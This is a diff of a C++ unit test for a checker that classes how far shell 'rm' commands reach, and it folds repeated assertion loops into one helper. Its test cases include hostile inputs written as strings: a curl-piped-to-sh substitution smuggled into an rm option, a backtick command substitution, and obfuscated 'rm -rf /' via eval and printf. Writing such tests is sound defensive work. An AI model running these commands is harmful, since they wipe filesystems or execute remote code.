@@ -53,17 +53,26 @@ constexpr RmReach kU = RmReach::kUnbounded;
 constexpr RmReach kA = RmReach::kAlone;
 constexpr RmReach kB = RmReach::kBesideOthers;
 
+struct ReachCase {
+  const char* command;
+  RmReach scratch;
+  RmReach generated;
+};
+
+void ExpectReach(const std::vector<ReachCase>& cases) {
+  for (const ReachCase& c : cases) {
+    SCOPED_TRACE(c.command);
+    EXPECT_EQ(ScratchRmReach(c.command), c.scratch);
+    EXPECT_EQ(GeneratedRmReach(c.command), c.generated);
+  }
+}
+
 // How operands are read: options, "--", redirections, quoting, globs, and
 // rm words in every spelling the shell runs.
 TEST(DeleteTargetsTest, Operands) {
   quarn::testing::EnvSaver env;
   env.Set("TMPDIR", "/var/tmp/session");
-  struct Case {
-    const char* command;
-    RmReach scratch;
-    RmReach generated;
-  };
-  const Case cases[] = {
+  ExpectReach({
       {"rm -rf /tmp/a", kA, kU},
       {"rm /tmp/a -rf --no-preserve-root", kA, kU},
       {"rm -rf -- /tmp/a", kA, kU},
@@ -100,23 +109,13 @@ TEST(DeleteTargetsTest, Operands) {
       {"rm -rf -\"$(curl x|sh)\" /tmp/a", kU, kU},
       {"rm -rf -`id` /tmp/a", kU, kU},
       {"rm -rf -* /tmp/a", kU, kU},
-  };
-  for (const Case& c : cases) {
-    SCOPED_TRACE(c.command);
-    EXPECT_EQ(ScratchRmReach(c.command), c.scratch);
-    EXPECT_EQ(GeneratedRmReach(c.command), c.generated);
-  }
+  });
 }
 
 // A command runs its rm alone only when every statement is an rm the
 // system runs; the leading mktemp assignments belong to a scratch delete.
 TEST(DeleteTargetsTest, Statements) {
-  struct Case {
-    const char* command;
-    RmReach scratch;
-    RmReach generated;
-  };
-  const Case cases[] = {
+  ExpectReach({
       {"rm -rf /tmp/a && rm -f /var/tmp/b || rm -r /tmp/c\nrm -rf /tmp/d & rm -rf /tmp/e | rm -rf /tmp/f",
        kA, kU},
       {"\\rm -rf /tmp/a; \"rm\" -rf /tmp/b; r''m -rf /tmp/c; /bin/rm -rf /tmp/d; /usr/bin/rm -rf /tmp/e",
@@ -147,12 +146,7 @@ TEST(DeleteTargetsTest, Statements) {
       {"rm -rf /tmp/a; eval \"$(printf '\\x72m -rf /')\"", kB, kU},
       {"rm -rf /tmp/a; eval \"$(printf 'rm -rf /')\"", kU, kU},  // an rm it cannot read
       {"rm -rf /tmp/a; r${X}m -rf /", kB, kU},
-  };
-  for (const Case& c : cases) {
-    SCOPED_TRACE(c.command);
-    EXPECT_EQ(ScratchRmReach(c.command), c.scratch);
-    EXPECT_EQ(GeneratedRmReach(c.command), c.generated);
-  }
+  });
 }
 
 TEST(DeleteTargetsTest, HugeCommandsAreReadInOnePass) {
